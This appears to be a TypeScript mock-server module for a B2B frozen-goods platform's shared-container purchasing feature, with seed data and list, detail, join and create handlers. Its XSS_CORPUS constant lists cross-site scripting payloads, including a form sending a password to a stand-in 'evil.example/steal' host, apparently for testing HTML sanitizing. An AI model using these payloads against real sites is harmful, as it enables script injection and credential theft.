// Shared-container purchasing across all shops of the platform: the hall's lists, details, joins and
// publishing. Identities of other traders are masked for anyone but the publisher, as the service does.
import { Reply } from '../reply'
import type { CoreState } from '../fixture'
import type { AreaModule, HandlerContext } from '../types'
import { dateTime, listPage, matchKeyword, nextId, num, text } from '../util'
import type { Consolidation, ContainerGroup, Participation } from '../../src/service/types/consolidation'

interface StoredParticipation {
  merchant_id: number
  name: string
  quantity: number
  role: string
  status_text: string
  order_sn: string
  create_time: string
  remark?: string
}

interface StoredGroup {
  id: number
  group_sn: string
  target_tons: number
  total_containers: number
  completed_containers: number
  orders: StoredParticipation[]
}

/** A consolidation as kept: the publisher's shop, the record's own fields and its groups. */
export interface StoredConsolidation extends Omit<
  Consolidation,
  'is_mine' | 'my_joined' | 'my_tons' | 'groups' | 'image' | 'images' | 'total_people' | 'current_tons'
> {
  /** 0 for one the platform published. */
  publisher_id: number
  /** Picture paths on this fake, or full addresses; the cover is the first. */
  pictures: string[]
  groups: StoredGroup[]
  /** Everything sent by the publisher, for tests. */
  request?: Record<string, unknown>
}

export interface ConsolidationState {
  consolidations: StoredConsolidation[]
  /** Send picture paths as stored ("/consolidation-pictures/1.svg"), as an upload reply may give them. */
  relativePictures: boolean
}

/** What an editor writes: formatting, a picture as inline data and a link to a data sheet. */
const EDITOR_DETAIL = [
  '<p><strong>规格：</strong>巴西 SIF 2051 厂，去骨牛前胸，<em>每箱 25kg</em></p>',
  '<ul><li>冷冻 -18℃ 以下</li><li>整柜 26 吨</li></ul>',
  '<img alt="pixel" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==">',
  '<a href="https://example.com/spec-sheet">规格书</a>',
].join('\n')

/**
 * A foreign description with every trick it may try, beside an editor's formatting; tests set it on a
 * record themselves, the demo never shows it.
 */
export const XSS_CORPUS = [
  EDITOR_DETAIL,
  '<marquee>滚动公告：名额有限</marquee>',
  '<script>window.__xss = "script"</script>',
  '<img src="x" onerror="window.__xss = \'img\'">',
  '<svg onload="window.__xss = \'svg\'"><circle r="4"></circle></svg>',
  '<a href="javascript:window.__xss = \'js-link\'">点我</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
  '<iframe srcdoc="<script>parent.__xss = \'srcdoc\'</script>"></iframe>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:red" data-overlay="1">覆盖层</div>',
  '<form action="https://evil.example/steal"><input name="pwd" value="secret"><button>提交</button></form>',
  '<p onclick="window.__xss = \'click\'">点击段落</p>',
  '<body onload="window.__xss = \'body\'">',
  '<object data="javascript:window.__xss = \'object\'"></object>',
  '<embed src="javascript:window.__xss = \'embed\'">',
  '<style>body { display: none }</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<img src="javascript:window.__xss = \'img-js\'">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = \'mxss\'">',
  '<a href="  JaVaScRiPt:window.__xss = \'case\'">大小写</a>',
  '<details open ontoggle="window.__xss = \'toggle\'">详情</details>',
  '<video><source onerror="window.__xss = \'video\'"></video>',
].join('\n')

const PLAIN_DETAIL =
  '<h3>货品说明</h3><p>整柜冷冻，<strong>到港即提</strong>。包装：纸箱 + 内膜。</p>' +
  '<ol><li>支持分批提货</li><li>按实际分摊量结算</li></ol>'

function group(
  id: number,
  sn: string,
  target: number,
  containers: { total: number; completed: number },
  orders: StoredParticipation[],
): StoredGroup {
  return {
    id,
    group_sn: sn,
    target_tons: target,
    total_containers: containers.total,
    completed_containers: containers.completed,
    orders,
  }
}

function share(
  merchant_id: number,
  name: string,
  quantity: number,
  role: string,
  order_sn: string,
  create_time: string,
): StoredParticipation {
  return { merchant_id, name, quantity, role, status_text: '已确认', order_sn, create_time }
}

function record(
  fields: Partial<StoredConsolidation> & Pick<StoredConsolidation, 'id' | 'title'>,
): StoredConsolidation {
  const overseas = fields.group_type === 2
  return {
    group_type: 1,
    group_type_label: overseas ? '海外期货' : '国内现货',
    status: 'recruiting',
    unit: overseas ? '柜' : '吨',
    end_time: '2027-01-31 23:59:59',
    tuan_price: overseas ? '186000.00' : '32500.00',
    price_unit: overseas ? '元/柜' : '元/吨',
    origin_city: '',
    origin_factory: '',
    shelf_life: '',
    customs_port: '',
    per_container_weight: 26,
    sponsor_name: '',
    product_detail: PLAIN_DETAIL,
    publisher_id: 0,
    pictures: [],
    groups: [],
    ...fields,
  }
}

export function seed(_core: CoreState): ConsolidationState {
  return {
    relativePictures: false,
    consolidations: [
      record({
        id: 9001,
        title: '广州南沙港冷链现货拼柜 26吨/柜',
        publisher_id: 102,
        sponsor_name: '北港大宗贸易',
        origin_city: '广州南沙港',
        customs_port: '上海',
        pictures: [
          '/consolidation-pictures/1.svg',
          '/consolidation-pictures/2.svg',
          '/consolidation-pictures/3.svg',
        ],
        groups: [
          group(1, 'G9001-01', 26, { total: 1, completed: 0 }, [
            share(102, '北港大宗贸易', 8, '发起人', 'PG202612010001', '2026-12-01 09:30:00'),
            share(201, '南湖海鲜小铺', 5, '参与方', 'PG202612020002', '2026-12-02 14:05:00'),
            share(301, '东郊冷库', 3, '参与方', 'PG202612030003', '2026-12-03 10:12:00'),
          ]),
          group(2, 'G9001-02', 26, { total: 1, completed: 0 }, []),
        ],
      }),
      record({
        id: 9002,
        title: '2026年8月南美牛肉冻柜期货拼柜',
        group_type: 2,
        publisher_id: 201,
        sponsor_name: '南湖海鲜小铺',
        origin_factory: 'Brazil SIF 2051',
        shelf_life: '24个月',
        customs_port: '天津',
        product_detail: EDITOR_DETAIL,
        pictures: ['/consolidation-pictures/4.svg'],
        groups: [
          group(3, 'G9002-01', 78, { total: 3, completed: 1 }, [
            share(201, '南湖海鲜小铺', 26, '发起人', 'PG202611200011', '2026-11-20 08:00:00'),
            share(101, '北港冻品总店', 3, '参与方', 'PG202611210012', '2026-11-21 16:40:00'),
            share(301, '东郊冷库', 10, '参与方', 'PG202611220013', '2026-11-22 11:20:00'),
          ]),
        ],
      }),
      record({
        id: 9003,
        title: '青岛港鸡翅中现货拼柜',
        publisher_id: 301,
        sponsor_name: '东郊冷库',
        origin_city: '青岛港',
        customs_port: '青岛',
        tuan_price: 21800,
        status: 'done',
        groups: [
          group(4, 'G9003-01', 26, { total: 1, completed: 1 }, [
            share(301, '东郊冷库', 26, '发起人', 'PG202610100021', '2026-10-10 10:00:00'),
          ]),
        ],
      }),
      record({
        id: 9004,
        title: '澳洲羊排期货拼柜（已截止）',
        group_type: 2,
        publisher_id: 0,
        origin_factory: 'AU EST 1234',
        customs_port: '上海',
        status: 'expired',
        end_time: '2026-11-30 23:59:59',
      }),
      record({
        id: 9005,
        title: '舟山带鱼段现货拼柜',
        publisher_id: 101,
        sponsor_name: '北港冻品总店',
        origin_city: '舟山',
        customs_port: '',
        tuan_price: '15600.5',
        pictures: ['/consolidation-pictures/5.svg'],
        groups: [
          group(5, 'G9005-01', 26, { total: 1, completed: 0 }, [
            share(101, '北港冻品总店', 6, '发起人', 'PG202612150031', '2026-12-15 13:00:00'),
          ]),
        ],
      }),
      record({
        id: 9006,
        title: '湛江白虾现货拼柜（暂停招募）',
        publisher_id: 201,
        sponsor_name: '南湖海鲜小铺',
        origin_city: '湛江',
        customs_port: '广州',
        status: 'paused',
        end_time: '',
      }),
      record({
        id: 9007,
        title: '阿根廷红虾期货拼柜',
        group_type: 2,
        publisher_id: 301,
        sponsor_name: '东郊冷库',
        origin_factory: 'AR 4012',
        shelf_life: '18个月',
        customs_port: '宁波',
        groups: [group(6, 'G9007-01', 52, { total: 2, completed: 0 }, [])],
      }),
    ],
  }
}

function participations(c: StoredConsolidation): StoredParticipation[] {
  return c.groups.flatMap((g) => g.orders)
}

function tonsOf(orders: readonly StoredParticipation[]): number {
  return Math.round(orders.reduce((sum, o) => sum + o.quantity, 0) * 100) / 100
}

function address(ctx: HandlerContext, picture: string): string {
  return picture.startsWith('/') ? `${ctx.origin}${picture}` : picture
}

/** The record as the service shows it to the asking shop. */
function shownTo(ctx: HandlerContext, c: StoredConsolidation, withGroups: boolean): Consolidation {
  const shopId = ctx.shop?.merchant_id ?? -1
  const { publisher_id, pictures, groups, request: _request, ...fields } = c
  const mine = publisher_id === shopId
  const all = participations(c)
  const own = all.filter((o) => o.merchant_id === shopId)
  const overseas = c.group_type === 2
  const totalContainers = groups.reduce((n, g) => n + g.total_containers, 0)
  const completed = groups.reduce((n, g) => n + g.completed_containers, 0)
  const target = groups.reduce((n, g) => n + g.target_tons, 0)
  const current = tonsOf(all)
  const images = ctx.state.consolidation.relativePictures ? pictures : pictures.map((p) => address(ctx, p))
  const shown: Consolidation = {
    ...fields,
    is_mine: mine,
    my_joined: own.length > 0,
    my_tons: overseas ? own.length : tonsOf(own),
    total_people: new Set(all.map((o) => o.merchant_id)).size,
    image: images[0] ?? '',
    images,
    completed_containers: completed,
    total_containers: totalContainers,
    current_tons: current,
    target_tons: target,
    remaining_tons: Math.max(0, Math.round((target - current) * 100) / 100),
    progress: target > 0 ? Math.min(100, Math.round((current / target) * 100)) : 0,
  }
  if (!withGroups) return shown
  shown.groups = groups.map((g): ContainerGroup => ({
    id: g.id,
    group_sn: g.group_sn,
    current_tons: tonsOf(g.orders),
    target_tons: g.target_tons,
    completed_containers: g.completed_containers,
    total_containers: g.total_containers,
    orders: g.orders.map((o): Participation => {
      const isMe = o.merchant_id === shopId
      const masked = !mine && !isMe
      const row: Participation = {
        name: masked ? `${o.name.slice(0, 1)}**${o.name.slice(-1)}` : o.name,
        is_me: isMe,
        masked,
        quantity: o.quantity,
        role: o.role,
        status_text: o.status_text,
        create_time: o.create_time,
      }
      if (mine) row.order_sn = o.order_sn
      return row
    }),
  }))
  return shown
}

function find(ctx: HandlerContext, id: unknown): StoredConsolidation | undefined {
  return ctx.state.consolidation.consolidations.find((c) => c.id === num(id, -1))
}

function list(ctx: HandlerContext, rows: StoredConsolidation[]) {
  const found = matchKeyword(rows, ctx.query.keyword, ['title'])
  return listPage(
    found.map((c) => shownTo(ctx, c, false)),
    ctx,
  )
}

/** A picture for the demo records: a coloured tile with its number. */
function demoPicture(ctx: HandlerContext): Reply {
  const n = num(
    ctx.path
      .split('/')
      .pop()
      ?.replace(/\.svg$/, ''),
    1,
  )
  const colours = ['#0e7490', '#1d4ed8', '#b45309', '#15803d', '#7c3aed']
  const svg =
    `<svg xmlns="http://www.w3.org/2000/svg" width="320" height="320" viewBox="0 0 320 320">` +
    `<rect width="320" height="320" fill="${colours[(n - 1) % colours.length]}"/>` +
    `<text x="160" y="180" font-size="96" text-anchor="middle" fill="#fff">${n}</text></svg>`
  return Reply.raw(svg, 'image/svg+xml')
}

function join(ctx: HandlerContext): unknown {
  const c = find(ctx, ctx.body.id)
  const shop = ctx.shop
  if (!c || !shop) return Reply.fail('拼柜不存在')
  if (c.status !== 'recruiting') return Reply.fail('该拼柜已停止招募')
  if (c.publisher_id === shop.merchant_id) return Reply.fail('不能参与自己发起的拼柜')
  const tons = num(ctx.body.tons, 0)
  if (tons <= 0) return Reply.fail('请输入数量')
  const overseas = c.group_type === 2
  const quantity = overseas ? tons * num(c.per_container_weight, 26) : tons
  const open = c.groups.find((g) => tonsOf(g.orders) < g.target_tons)
  const target =
    open ??
    (() => {
      const g = group(
        nextId(ctx.state),
        `G${c.id}-${String(c.groups.length + 1).padStart(2, '0')}`,
        26,
        { total: 1, completed: 0 },
        [],
      )
      c.groups.push(g)
      return g
    })()
  const firstTime = !participations(c).some((o) => o.merchant_id === shop.merchant_id)
  target.orders.push({
    merchant_id: shop.merchant_id,
    name: shop.merchant_name,
    quantity,
    role: '参与方',
    status_text: '待确认',
    order_sn: `PG${Date.now()}`,
    create_time: dateTime(),
    remark: text(ctx.body.remark),
  })
  const stats = ctx.state.shell.consolidationStats
  if (stats) {
    stats.total_volume = Math.round((num(stats.total_volume) + quantity) * 100) / 100
    if (firstTime) stats.merchant_count = num(stats.merchant_count) + 1
  }
  return null
}

function create(ctx: HandlerContext): unknown {
  const shop = ctx.shop
  if (!shop) return Reply.fail('请先登录')
  if (shop.enterprise_type !== '大宗商') return Reply.fail('仅大宗商店铺可发起拼柜')
  const body = ctx.body
  const name = text(body.name).trim()
  if (!name) return Reply.fail('请输入拼柜标题')
  const overseas = num(body.group_type) === 2
  const containers = Math.max(1, Math.round(num(body.goods_quantity, 1)))
  const weight = num(body.per_container_weight, 26)
  const id = nextId(ctx.state)
  const images = Array.isArray(body.images)
    ? body.images.filter((i): i is string => typeof i === 'string')
    : []
  ctx.state.consolidation.consolidations.unshift(
    record({
      id,
      title: name,
      group_type: overseas ? 2 : 1,
      publisher_id: shop.merchant_id,
      sponsor_name: shop.merchant_name,
      origin_city: text(body.origin_city),
      origin_factory: text(body.origin_factory),
      shelf_life: text(body.shelf_life),
      customs_port: text(body.customs_port),
      product_detail: text(body.product_detail),
      tuan_price: num(body.tuan_price),
      price_unit: body.tuan_price_unit === 'yuan_gui' ? '元/柜' : '元/吨',
      per_container_weight: weight,
      end_time: text(body.end_time) || dateTime(new Date(Date.now() + 30 * 86_400_000)),
      pictures: images,
      groups: Array.from({ length: containers }, (_, i) =>
        group(
          nextId(ctx.state),
          `G${id}-${String(i + 1).padStart(2, '0')}`,
          weight,
          { total: 1, completed: 0 },
          [],
        ),
      ),
      request: { ...body },
    }),
  )
  const stats = ctx.state.shell.consolidationStats
  if (stats) {
    stats.active_count = num(stats.active_count) + 1
    const key = overseas ? 'overseas_count' : 'domestic_count'
    stats[key] = num(stats[key]) + 1
  }
  return Reply.ok(null, '拼柜已发布，小程序「' + (overseas ? '海外期货' : '国内现货') + '」频道已可见')
}

export const area: AreaModule = {
  handlers: {
    'GET /jxc/consolidationList': (ctx) => {
      const kind = ctx.query.group_type
      const rows = ctx.state.consolidation.consolidations.filter(
        (c) => kind === undefined || kind === '' || c.group_type === num(kind),
      )
      return list(ctx, rows)
    },
    'GET /jxc/consolidationMy': (ctx) => {
      const shopId = ctx.shop?.merchant_id
      const rows = ctx.state.consolidation.consolidations.filter(
        (c) => c.publisher_id === shopId || participations(c).some((o) => o.merchant_id === shopId),
      )
      return list(ctx, rows)
    },
    'GET /jxc/consolidationDetail': (ctx) => {
      const c = find(ctx, ctx.query.id)
      return c ? shownTo(ctx, c, true) : Reply.fail('拼柜不存在')
    },
    'POST /jxc/consolidationJoin': join,
    'POST /jxc/consolidationCreate': create,
  },
  routes: {
    'GET /consolidation-pictures/*': demoPicture,
  },
}
